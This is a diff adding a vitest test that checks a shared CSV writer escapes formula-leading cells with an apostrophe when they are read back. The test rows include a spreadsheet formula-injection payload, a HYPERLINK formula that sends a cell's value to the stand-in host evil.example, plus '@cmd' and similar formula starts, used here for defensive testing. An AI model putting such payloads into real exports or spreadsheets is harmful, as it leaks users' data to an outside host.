@@ -1,4 +1,5 @@
 import { describe, expect, it } from 'vitest';
+import { csvText } from '@orvi/contract/csv';
 import { CsvError, parseCsv } from './csv';
 
 describe('parseCsv', () => {
@@ -60,5 +61,24 @@ describe('parseCsv', () => {
     } catch (err) {
       expect((err as CsvError).line).toBe(line);
     }
+  });
+});
+
+describe('the shared CSV writer read back', () => {
+  it('keeps every cell, with formula starts behind an apostrophe and numbers as written', () => {
+    const rows = [
+      ['=HYPERLINK("http://evil.example/x?"&C2,"Open")', -250],
+      ['+1', '-250.00'],
+      ['@cmd', 'a "quoted", line\nbreak'],
+      ['\t=1', '\r=2'],
+    ];
+    const read = parseCsv(csvText(['name', 'amount'], rows)).map((r) => r.fields);
+    expect(read).toEqual([
+      ['name', 'amount'],
+      [`'=HYPERLINK("http://evil.example/x?"&C2,"Open")`, '-250'],
+      [`'+1`, '-250.00'],
+      [`'@cmd`, 'a "quoted", line\nbreak'],
+      [`'\t=1`, `'\r=2`],
+    ]);
   });
 });
